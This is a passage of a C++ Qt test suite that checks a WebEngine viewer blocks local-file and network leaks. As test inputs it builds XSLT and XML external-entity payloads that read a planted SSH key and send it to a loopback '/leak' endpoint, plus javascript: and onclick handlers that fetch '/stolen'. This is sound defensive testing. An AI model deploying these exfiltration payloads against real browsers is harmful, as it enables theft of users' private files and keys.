        "Content-Type: application/xhtml+xml\r\nContent-Location: http://x.invalid/a.xhtml\r\n"
        "Content-Transfer-Encoding: base64\r\n\r\n" +
            Styled("#s",
                   "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>")
                .toBase64() +
            "\r\n--B--\r\n");
  // Parts of other XML types, and type headers whose names the engine reads
  // with the control bytes before them stripped.
  const QByteArray inside =
      Styled("#s", "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>")
          .toBase64();
  Write("home/Downloads/xsl.mht",
        "MIME-Version: 1.0\r\nContent-Type: multipart/related; boundary=\"B\"\r\n\r\n--B\r\n"
        "Content-Type: text/xsl\r\nContent-Location: http://x.invalid/a.xsl\r\n"
        "Content-Transfer-Encoding: base64\r\n\r\n" +
            inside + "\r\n--B--\r\n");
  Write("home/Downloads/control.mht",
        "MIME-Version: 1.0\r\nContent-Type: multipart/related; boundary=\"B\"\r\n\r\n--B\r\n"
        "\x0b"
        "Content-Type: application/xhtml+xml\r\nContent-Location: http://x.invalid/a.xhtml\r\n"
        "Content-Transfer-Encoding: base64\r\n\r\n" +
            inside + "\r\n--B--\r\n");
  for (const char *name : {"self.svg", "inside.svg", "data.svg", "archive.mht", "xsl.mht",
                           "control.mht", "page.html"}) {
    SCOPED_TRACE(name);
    Load(QStringLiteral("home/Downloads/") + name); // a drawing refused shows nothing
    LetRun(1000);
    const QString text = Js(kAllText).toString();
    EXPECT_FALSE(text.contains("SECRET")) << text.toStdString();
    EXPECT_FALSE(text.contains("got")) << text.toStdString(); // no sheet was applied
  }
  // The page itself shows, as does a web archive of an HTML page.
  EXPECT_EQ(m_browser.url(), QUrl::fromLocalFile(m_dir + "/home/Downloads/page.html"));
  EXPECT_EQ(m_browser.title(), "page");
  Write("home/Downloads/saved.mht",
        "MIME-Version: 1.0\r\nContent-Type: multipart/related; type=\"text/html\"; "
        "boundary=\"B\"\r\n\r\n--B\r\nContent-Type: text/html\r\n"
        "Content-Location: http://x.invalid/a.html\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
            QByteArray("<html xmlns='http://www.w3.org/1999/xhtml'><head><title>saved</title>"
                       "</head><body>saved</body></html>")
                .toBase64() +
            "\r\n--B--\r\n");
  EXPECT_TRUE(Load("home/Downloads/saved.mht"));
  EXPECT_EQ(m_browser.title(), "saved");
  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
}

// A file address with a host, as a shortcut or a link may give it
// ("file://localhost/..."), is judged as the path the engine reads: a
// self-styled drawing so named applies no sheet, a plain one shows at its
// path, and an address of another host is refused.
TEST_F(QVWebBrowserGuiTest, AFileAddressWithAHostIsJudgedAsItsPath) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh"));
  Write("home/.ssh/id_ed25519", "SECRET-key");
  Write("self.svg",
        Styled("?#", LeakingStyleSheet(m_dir + "/home/.ssh/id_ed25519", listener.Address())));
  Write("plain.svg", "<svg xmlns='http://www.w3.org/2000/svg'><title>plain</title></svg>");
  const QString local = "file://localhost" + QUrl::fromLocalFile(m_dir).path(QUrl::FullyEncoded);
  Write("links.html", ("<html><head><title>links</title></head><body style='margin:0'>"
                       "<a href='" +
                       local + "/self.svg' style='display:block;height:300px'>go</a></body></html>")
                          .toUtf8());
  for (const bool clicked : {false, true}) {
    SCOPED_TRACE(clicked ? "a link clicked" : "a shortcut's address");
    if (clicked) {
      ASSERT_TRUE(Load("links.html"));
      ASSERT_TRUE(HoverLink(QPoint(50, 50), local + "/self.svg"));
      Js("document.addEventListener('click', function() { document.title = 'clicked'; })");
      ASSERT_TRUE(ClickUntil(QPoint(50, 50), [&] { return m_browser.title() == "clicked"; }));
    } else {
      m_browser.Navigate(local + "/self.svg");
    }
    LetRun(2000);
    const QString text = Js(kAllText).toString();
    EXPECT_FALSE(text.contains("got")) << text.toStdString();
    EXPECT_FALSE(text.contains("SECRET")) << text.toStdString();
  }
  QSignalSpy finished(m_browser.page(), &QWebEnginePage::loadFinished);
  m_browser.Navigate(local + "/plain.svg");
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title() == "plain"; }, 30000))
      << m_browser.url().toString().toStdString() << " " << m_status.toStdString();
  EXPECT_EQ(m_browser.url(), QUrl::fromLocalFile(m_dir + "/plain.svg"));
  m_browser.Navigate("file://elsewhere.invalid" + QUrl::fromLocalFile(m_dir).path() + "/plain.svg");
  EXPECT_TRUE(m_status.contains(QStringLiteral("表示できません"))) << m_status.toStdString();
  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
}

// Another user who may rename files in a drawing's folder swaps it for a
// self-styled one after the scan, before the engine reads it: the engine
// reads what was scanned (a private copy of it). A page in that folder still
// shows its pictures.
TEST_F(QVWebBrowserGuiTest, TheEngineReadsWhatWasScanned) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh") && QDir(m_dir).mkpath("shared"));
  ASSERT_EQ(::chmod(QFile::encodeName(m_dir + "/shared").constData(), 0777), 0);
  Write("home/.ssh/id_ed25519", "SECRET-key");
  Write("links.html", "<html><head><title>links</title></head><body style='margin:0'>"
                      "<a href='shared/drawing.svg' style='display:block;height:300px'>go</a>"
                      "</body></html>");
  // Opened as a scrap, and by a link of a page of the user's.
  for (const bool clicked : {false, true}) {
    SCOPED_TRACE(clicked ? "a link clicked" : "a scrap");
    Write("shared/drawing.svg",
          "<svg xmlns='http://www.w3.org/2000/svg'><title>plain</title><text>plain</text></svg>");
    Write("shared/styled.svg",
          Styled("?#", LeakingStyleSheet(m_dir + "/home/.ssh/id_ed25519", listener.Address())));
    bool swapped = false;
    m_browser.scanned = [&](const QString &path) {
      if (!swapped && path.endsWith("drawing.svg"))
        swapped = ::rename(QFile::encodeName(m_dir + "/shared/styled.svg").constData(),
                           QFile::encodeName(m_dir + "/shared/drawing.svg").constData()) == 0;
    };
    if (clicked) {
      ASSERT_TRUE(Load("links.html"));
      ASSERT_TRUE(HoverLink(QPoint(50, 50), "file:"));
      ASSERT_TRUE(ClickUntil(QPoint(50, 50), [&] { return swapped; }));
    } else {
      Load("shared/drawing.svg");
    }
    LetRun(1000);
    EXPECT_TRUE(swapped);
    const QString text = Js(kAllText).toString();
    EXPECT_FALSE(text.contains("got")) << text.toStdString();
    EXPECT_TRUE(text.contains("plain")) << text.toStdString();
    m_browser.scanned = nullptr;
  }

  ASSERT_TRUE(QFile::copy(m_dir + "/pic.png", m_dir + "/shared/pic.png"));
  Write("shared/page.html", "<html><head><title>Shared</title></head><body>"
                            "<img id='pic' src='pic.png'></body></html>");
  ASSERT_TRUE(Load("shared/page.html"));
  EXPECT_TRUE(ProcessUntil(
      [&] { return Js("document.getElementById('pic').naturalWidth").toInt() == 20; }));
  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
}

// A web page's XSL style sheet reads a file of the user's through an entity
// of a document it loads; the XML library opens the file in the renderer,
// where no request is seen, and without the engine's sandbox it could. The
// renderer reads no file outside the system's folders: the sheet runs, and
// what it sends on holds nothing of the file.
TEST_F(QVWebBrowserGuiTest, AWebPageStyleSheetReadsNoLocalFile) {
  zytest::LoopbackListener web;
  zytest::LoopbackListener sink;
  ASSERT_TRUE(web.Listening() && sink.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh"));
  Write("home/.ssh/id_ed25519", "SECRET-key");
  // Every address of the server answers the same document, which is its own
  // style sheet.
  web.SetPage(
      Styled("/sheet.xsl", LeakingStyleSheet(m_dir + "/home/.ssh/id_ed25519", sink.Address())),
      "application/xml");
  m_browser.Navigate(web.Address() + "/page.xml");
  EXPECT_TRUE(ProcessUntil([&] { return sink.Received().contains("GET /leak?"); }, 30000))
      << web.Received().toStdString();
  EXPECT_FALSE(sink.Received().contains("SECRET")) << sink.Received().toStdString();
}

// The XML library in the renderer fetches an http:// entity itself, past any
// request filter: without the engine's sandbox it reaches no server that way.
TEST_F(QVWebBrowserGuiTest, AWebPageStyleSheetFetchesNothingItself) {
  zytest::LoopbackListener web;
  zytest::LoopbackListener sink;
  zytest::LoopbackListener inside; // a server only this machine reaches
  ASSERT_TRUE(web.Listening() && sink.Listening() && inside.Listening());
  inside.SetPage("INSIDE-answer", "text/plain");
  web.SetPage(
      Styled("/sheet.xsl", LeakingStyleSheet(QUrl(inside.Address() + "/secret"), sink.Address())),
      "application/xml");
  m_browser.Navigate(web.Address() + "/page.xml");
  EXPECT_TRUE(ProcessUntil([&] { return sink.Received().contains("GET /leak?"); }, 30000))
      << web.Received().toStdString();
  EXPECT_EQ(inside.Connections(), 0);
  EXPECT_FALSE(sink.Received().contains("INSIDE")) << sink.Received().toStdString();
}

// A received page holds, in a frame of a data address, a document that names
// an XSL style sheet; the sheet would read another file of the user's into a
// link over the whole frame, which one click would send. The frame does not
// show, and the click sends nothing; a link of the page itself still leads on.
TEST_F(QVWebBrowserGuiTest, AFrameOfADataAddressSendsNothingOnAClick) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh"));
  Write("home/.ssh/id_ed25519", "SECRET-key");
  const QByteArray entity = QUrl::toPercentEncoding(
      "<!DOCTYPE x [<!ENTITY e SYSTEM '" +
      QUrl::fromLocalFile(m_dir + "/home/.ssh/id_ed25519").toEncoded() + "'>]><x>&e;</x>");
  const QString sheet =
      QStringLiteral(
          "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
          "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'>"
          "<body style='margin:0'><a target='_top' style='display:block;height:150px'>"
          "<xsl:attribute name='href'>HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute>"
          "got</a></body></html></xsl:template></xsl:stylesheet>")
          .replace("READ", "document('data:text/xml," + QString::fromLatin1(entity) + "')")
          .replace("HTTP", listener.Address());
  const QByteArray styled = "<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='"
                            "data:text/xml," +
                            QUrl::toPercentEncoding(sheet) + "'?>\n<r/>";
  Write("page.html", "<html><head><title>start</title></head><body style='margin:0'>"
                     "<iframe style='border:0;display:block;width:400px;height:150px' "
                     "src='data:application/xml;base64," +
                         styled.toBase64() + "'></iframe><a href='" + listener.Address().toUtf8() +
                         "/after' style='display:block;height:150px'>after</a></body></html>");
  ASSERT_TRUE(Load("page.html"));
  LetRun(1000);
  for (int i = 0; i < 3; ++i)
    QTest::mouseClick(m_browser.focusProxy(), Qt::LeftButton, {}, QPoint(50, 50));
  // A click that reached the frame gave it the focus.
  ASSERT_TRUE(ClickUntil(QPoint(50, 50), [&] {
    return Js("document.activeElement.tagName").toString() == "IFRAME";
  }));
  // Clicks reach the page in order: this one comes after any on the frame.
  ASSERT_TRUE(HoverLink(QPoint(50, 220), listener.Address() + "/after"));
  ASSERT_TRUE(
      ClickUntil(QPoint(50, 220), [&] { return listener.Received().contains("GET /after"); }));
  EXPECT_FALSE(listener.Received().contains("leak")) << listener.Received().toStdString();
}

// A page from the disk goes nowhere by itself: a refresh to a web address
// (which would tell the sender the page was opened) or to another local file,
// of the page, of a drawing, of a frame, in the viewer and for a thumbnail.
TEST_F(QVWebBrowserGuiTest, ALocalPageGoesNowhereByItself) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("private"));
  Write("private/secret.txt", "SECRET-key");
  Write("other.html", "<html><head><title>other</title></head><body>SECRET-other</body></html>");
  const QString secret = QUrl::fromLocalFile(m_dir + "/private/secret.txt").toString();
  const QString web = listener.Address() + "/opened";
  const auto refresh = [](const QString &to) {
    return "<meta http-equiv='refresh' content='0;url=" + to + "'>";
  };
  Write("web.html",
        ("<html><head><title>start</title>" + refresh(web) + "</head></html>").toUtf8());
  Write("file.html",
        ("<html><head><title>start</title>" + refresh(secret) + "</head></html>").toUtf8());
  Write("drawing.svg", ("<svg xmlns='http://www.w3.org/2000/svg'><title>start</title>"
                        "<foreignObject><html:meta xmlns:html='http://www.w3.org/1999/xhtml' "
                        "http-equiv='refresh' content='0;url=" +
                        web + "'/></foreignObject></svg>")
                           .toUtf8());
  Write("frame.html",
        ("<html><head>" + refresh("other.html") + "</head><body>frame</body></html>").toUtf8());
  Write("frames.html", "<html><head><title>start</title></head><body>"
                       "<iframe id='f' src='frame.html'></iframe></body></html>");
  for (const bool thumbnail : {false, true}) {
    m_browser.SetLocalOnly(thumbnail);
    for (const char *name : {"web.html", "file.html", "drawing.svg", "frames.html"}) {
      SCOPED_TRACE(QStringLiteral("%1 %2").arg(name).arg(thumbnail).toStdString());
      // The refusal may end the load as well.
      Load(QString::fromLatin1(name));
      LetRun(1000);
      EXPECT_EQ(m_browser.url().toString().toStdString(),
                QUrl::fromLocalFile(m_dir + u'/' + QLatin1String(name)).toString().toStdString());
      EXPECT_EQ(m_browser.title().toStdString(), "start");
      EXPECT_FALSE(Js("document.documentElement.textContent").toString().contains("SECRET"));
    }
    EXPECT_EQ(Js(kFrameText).toString().toStdString(), "frame");
  }
  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
}

// Clicks into a local page follow its links and run none of its handlers: the
// one that would send what the page read with the navigation does not.
TEST_F(QVWebBrowserGuiTest, AClickOnALocalPageSendsNoData) {
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>web</title></head><body>"
              "<script>document.title = 'web ran';</script></body></html>");
  Write("click.html",
        QStringLiteral("<html><head><title>click</title></head><body style='margin:0'>"
                       "<a href='HTTP/clicked' style='display:block;height:300px'>go</a><script>"
                       "document.body.onclick = function(e) { e.preventDefault();"
                       "  location.href = 'HTTP/stolen?d=secret'; };</script></body></html>")
            .replace("HTTP", web.Address())
            .toUtf8());
  ASSERT_TRUE(Load("click.html"));
  ASSERT_TRUE(HoverLink(QPoint(50, 50), web.Address() + "/clicked"));
  ASSERT_TRUE(ClickUntil(QPoint(50, 50), [&] { return web.Received().contains("GET /clicked"); }));
  EXPECT_FALSE(web.Received().contains("stolen")) << web.Received().toStdString();
  // The web page it leads to runs its scripts.
  EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "web ran"; }));
}

// Another program's address reaches the desktop only from a link the user
// clicked, after a question that names it; an address a script chooses on
// a click never does.
TEST_F(QVWebBrowserGuiTest, OnlyAClickedLinkReachesTheDesktopAfterAQuestion) {
  const auto logged = StandInOpener();

  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>web</title></head><body style='margin:0'>"
              "<a href='mailto:x@example.invalid' style='display:block;height:100px'>mail</a>"
              "<div id='other' style='height:200px'>other</div><script>"
              "document.getElementById('other').onclick = function() {"
              "  location.href = 'some-scheme://x/SECRET'; document.title = 'tried'; };"
              "</script></body></html>");
  ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
  QWidget *view = m_browser.focusProxy();
  ASSERT_TRUE(view);
  ASSERT_TRUE(HoverLink(QPoint(50, 40), "mailto:"));

  const auto clickLink = [&] {
    EXPECT_TRUE(HoverLink(QPoint(50, 40), "mailto:"));
    QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(50, 40));
  };
  clickLink(); // answered no
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.asked.size() == 1; }));
  m_browser.openAnswer = true;
  clickLink();
  ASSERT_TRUE(ProcessUntil([&] { return logged() == "mailto:x@example.invalid\n"; }));
  // A script's address, on a click beside the link: neither asked nor opened,
  // as the next link clicked shows.
  QTest::mouseMove(view, QPoint(50, 200));
  QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(50, 200));
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title() == "tried"; }));
  ASSERT_TRUE(HoverLink(QPoint(50, 40), "mailto:"));
  ASSERT_TRUE(ClickUntil(QPoint(50, 40), [&] { return m_browser.asked.size() == 3; }, 5000));
  ASSERT_TRUE(ProcessUntil([&] { return logged().count("mailto:") == 2; }));
  EXPECT_EQ(logged(), "mailto:x@example.invalid\nmailto:x@example.invalid\n");
  EXPECT_EQ(m_browser.asked, QList<QUrl>(3, QUrl("mailto:x@example.invalid")));
}

// A web page that swaps its link's address when the button goes down (and
// scrolls, so that the engine reports the new address under the mouse) hands
// the desktop nothing; the address shown when the button went down is the
// only one a click may hand over.
TEST_F(QVWebBrowserGuiTest, AClickHandsOverOnlyTheLinkUnderTheButtonWhenPressed) {
  const auto logged = StandInOpener();
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>web</title></head><body style='margin:0;height:3000px'>"
              "<a id='l' href='mailto:shown@example.invalid' style='display:block;height:150px'>"
              "shown</a><a href='mailto:next@example.invalid' style='display:block;height:100px'>"
              "next</a><script>var l = document.getElementById('l');"
              "l.onmousedown = function() { l.href = 'mailto:swapped@example.invalid';"
              "  scrollBy(0, 1); document.title = 'swapped'; };</script></body></html>");
  ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
  m_browser.openAnswer = true;
  QWidget *view = m_browser.focusProxy();
  ASSERT_TRUE(view);
  ASSERT_TRUE(HoverLink(QPoint(50, 60), "mailto:shown"));
  QTest::mousePress(view, Qt::LeftButton, {}, QPoint(50, 60));
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title() == "swapped"; }));
  // The engine reports the new address under the mouse before the button
  // comes up, as it would to a user.
  ASSERT_TRUE(ProcessUntil([&] { return m_status.startsWith("mailto:swapped"); }));
  QTest::mouseRelease(view, Qt::LeftButton, {}, QPoint(50, 60));
  // Navigations reach the browser in order: the next link clicked shows that
  // the swapped one has been judged.
  ASSERT_TRUE(HoverLink(QPoint(50, 200), "mailto:next"));
  ASSERT_TRUE(ClickUntil(QPoint(50, 200), [&] { return !m_browser.asked.isEmpty(); }, 5000));
  ASSERT_TRUE(ProcessUntil([&] { return logged().contains("next"); }));
  EXPECT_EQ(logged(), "mailto:next@example.invalid\n");
  EXPECT_EQ(m_browser.asked, QList<QUrl>({QUrl("mailto:next@example.invalid")}));
}

// A link the user clicked goes to the desktop once: the page's own later
// move to the same address (on a key the user pressed, with no click) counts
// as no click.
TEST_F(QVWebBrowserGuiTest, AClickedLinkCountsOnce) {
  const auto logged = StandInOpener();
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>web</title></head><body style='margin:0'>"
              "<a href='mailto:x@example.invalid' style='display:block;height:150px'>mail</a>"
              "<script>document.onkeydown = function() {"
              "  location.href = 'mailto:x@example.invalid'; document.title = 'again'; };"
              "</script></body></html>");
  ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
  m_browser.openAnswer = true;
  QWidget *view = m_browser.focusProxy();
  ASSERT_TRUE(view);
  ASSERT_TRUE(HoverLink(QPoint(50, 60), "mailto:x@"));
  QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(50, 60));
  ASSERT_TRUE(ProcessUntil([&] { return logged().contains("mailto:"); }));
  ASSERT_TRUE(ProcessUntil([&] {
    QTest::keyClick(view, Qt::Key_A);
    return m_browser.title() == "again";
  }));
  LetRun(1500);
  EXPECT_EQ(logged(), "mailto:x@example.invalid\n");
  EXPECT_EQ(m_browser.asked, QList<QUrl>({QUrl("mailto:x@example.invalid")}));
}

// A followed link that fails to load leaves the engine's error page, whose
// own inner links never show their address in the status bar.
TEST_F(QVWebBrowserGuiTest, AFailedLinkLeavesNoErrorPageAddressInTheStatusBar) {
  QString closed;
  {
    zytest::LoopbackListener gone; // its port is closed once it goes
    ASSERT_TRUE(gone.Listening());
    closed = gone.Address() + "/gone.html";
  }
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage(
      QStringLiteral("<html><head><title>web</title></head><body style='margin:0'>"
                     "<a href='%1' style='display:block;height:300px'>gone</a></body></html>")
          .arg(closed)
          .toUtf8());
  ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
  ASSERT_TRUE(HoverLink(QPoint(50, 60), closed));
  QSignalSpy status(&m_browser, &TQVWebBrowser::StatusTextChange);
  ASSERT_TRUE(ClickUntil(QPoint(50, 60), [&] {
    return m_browser.page()->url().scheme() == "chrome-error" ||
           m_browser.page()->url() == QUrl(closed);
  }));
  LetRun(1000);
  // Sweeps the mouse over the error page, over its buttons and links.
  QWidget *view = m_browser.focusProxy();
  ASSERT_TRUE(view);
  for (int y = 5; y < 300; y += 15)
    for (int x = 5; x < 400; x += 30) {
      QTest::mouseMove(view, QPoint(x, y));
      LetRun(5);
    }
  LetRun(500);
  ASSERT_FALSE(status.isEmpty()) << "no status text while the mouse moved";
  for (const QList<QVariant> &args : status)
    EXPECT_FALSE(args.at(0).toString().contains("chrome-error"))
        << args.at(0).toString().toStdString();
}

// A shortcut naming a script, after a web page of the user's, neither runs it
// in that page nor leaves the page showing; the status bar says why.
TEST_F(QVWebBrowserGuiTest, AScriptAddressIsRefusedAndTheLastPageGoes) {
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>site</title></head><body>site</body></html>");
  ASSERT_TRUE(LoadWeb(web.Address() + "/site.html"));
  QSignalSpy status(&m_browser, &TQVWebBrowser::StatusTextChange);
  for (const char *address :
       {"javascript:fetch('/stolen?from=' + location.href)", "vbscript:msgbox(1)",
        "data:text/html,<script>fetch('/stolen')</script>", "blob:http://127.0.0.1/x"}) {
    SCOPED_TRACE(address);
    status.clear();
    m_browser.Navigate(QString::fromLatin1(address));
    ASSERT_FALSE(status.isEmpty());
    EXPECT_TRUE(status.last().at(0).toString().contains(QString::fromLatin1(address).left(10)));
    EXPECT_TRUE(ProcessUntil([&] { return m_browser.url().toString().startsWith("about:blank"); }));
  }
  // Requests reach the listener in order: this one comes after any stolen.
  ASSERT_TRUE(LoadWeb(web.Address() + "/after.html"));
  EXPECT_FALSE(web.Received().contains("stolen")) << web.Received().toStdString();
}

// A web page opens no local document: its own moves to a file (which the
// engine stops before asking) and to a document it made leave it showing.
TEST_F(QVWebBrowserGuiTest, AWebPageOpensNoLocalDocument) {
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage(
      QStringLiteral(
          "<html><head><title>web</title></head><body><script>"
          "var to = {'/file.html': 'LOCAL',"
          "  '/blob.html': URL.createObjectURL(new Blob(['<p>made</p>'], {type: 'text/html'}))};"
          "location.href = to[location.pathname];"
          "setTimeout(function() { document.title = 'tried'; }, 0);</script></body></html>")
          .replace("LOCAL", QUrl::fromLocalFile(m_dir + "/page.html").toString())
          .toUtf8());
  for (const char *name : {"/file.html", "/blob.html"}) {
    SCOPED_TRACE(name);
    const QUrl address(web.Address() + name);
    m_browser.Navigate(address.toString());
    // Where it would go if let.
    const auto left = [&] {
      const QUrl now = m_browser.url();
      return now.isLocalFile() || now.scheme() == "blob";
    };
    ASSERT_TRUE(ProcessUntil([&] { return m_browser.title() == "tried" || left(); }));
    LetRun(1000);
    EXPECT_EQ(m_browser.url().toString().toStdString(), address.toString().toStdString());
    EXPECT_EQ(m_browser.title().toStdString(), "tried");
  }
}

TEST_F(QVWebBrowserGuiTest, DropsGoToTheParentAlsoAfterTheRendererRestarts) {
  Write("other.html", "<html><head><title>Other</title></head><body>other</body></html>");
  QMimeData file;
  file.setUrls({QUrl::fromLocalFile(m_dir + "/other.html")});
  const QUrl page = QUrl::fromLocalFile(m_dir + "/page.html");
  // Answers whether the parent was handed the whole drag over the page.
  auto passed = [&] {
    m_window.got.clear();
    const zytest::DragOutcome drag = zytest::DragAndDrop(&m_window, m_window.rect().center(), file);
    EXPECT_TRUE(drag.under && drag.under == m_browser.focusProxy());
    LetRun(500);
    EXPECT_EQ(m_browser.url(), page);
    return drag.entered &&
           m_window.got == QList<QEvent::Type>({QEvent::DragEnter, QEvent::DragMove, QEvent::Drop});
  };
  EXPECT_TRUE(m_browser.PassesDropsToParent());
  ASSERT_TRUE(Load("page.html"));
  EXPECT_TRUE(passed());

  // The engine's widget is made anew for the next renderer.
  QPointer<QWidget> first = m_browser.focusProxy();
  QSignalSpy ended(m_browser.page(), &QWebEnginePage::renderProcessTerminated);
  m_browser.load(QUrl(QStringLiteral("chrome://crash")));
  ASSERT_TRUE(ProcessUntil([&] { return ended.size() > 0; }));
  ASSERT_TRUE(Load("page.html"));
  EXPECT_NE(m_browser.focusProxy(), first.data());
  EXPECT_TRUE(passed());

  // Off, the engine takes the drag itself and the parent sees none of it.
  m_browser.SetPassDropsToParent(false);
  EXPECT_FALSE(passed());
  EXPECT_TRUE(m_window.got.isEmpty());
}

// Where the renderers cannot be confined no page loads, a web one or a
// local one: the view and the status text say why.
TEST_F(QVWebBrowserGuiTest, WhereNoPageMayShowTheViewSaysWhy) {
  Write("page.html", "<html><body>page</body></html>");
  const QString why = QString::fromUtf8("Web ページを表示しません: 理由");
  zy::RefuseWebPages(why);
  QSignalSpy started(m_browser.page(), &QWebEnginePage::loadStarted);
  QSignalSpy status(&m_browser, &TQVWebBrowser::StatusTextChange);
  // Clearing (the window hides its viewers) shows why, but no address was
  // asked for: the status text stays.
  m_browser.Clear();
  EXPECT_EQ(status.size(), 0);
  const auto *cleared = m_browser.findChild<QLabel *>("WebPagesRefused");
  ASSERT_TRUE(cleared);
  EXPECT_TRUE(cleared->isVisible());
  for (const QString &address : {m_dir + "/page.html", QStringLiteral("http://127.0.0.1:9/")}) {
    m_status.clear();
    m_browser.Navigate(address);
    EXPECT_EQ(m_status, why) << address.toStdString();
  }
  status.clear();
  m_browser.Clear();
  LetRun(1000);
  EXPECT_EQ(status.size(), 0);
  zy::RefuseWebPages(QString());
  EXPECT_EQ(started.size(), 0);
  EXPECT_TRUE(m_browser.url().isEmpty() || m_browser.url() == QUrl("about:blank"));
  const auto *label = m_browser.findChild<QLabel *>("WebPagesRefused");
  ASSERT_TRUE(label);
  EXPECT_TRUE(label->isVisible());
  EXPECT_EQ(label->text(), why);
  EXPECT_EQ(label->geometry(), m_browser.rect());
}

} // namespace
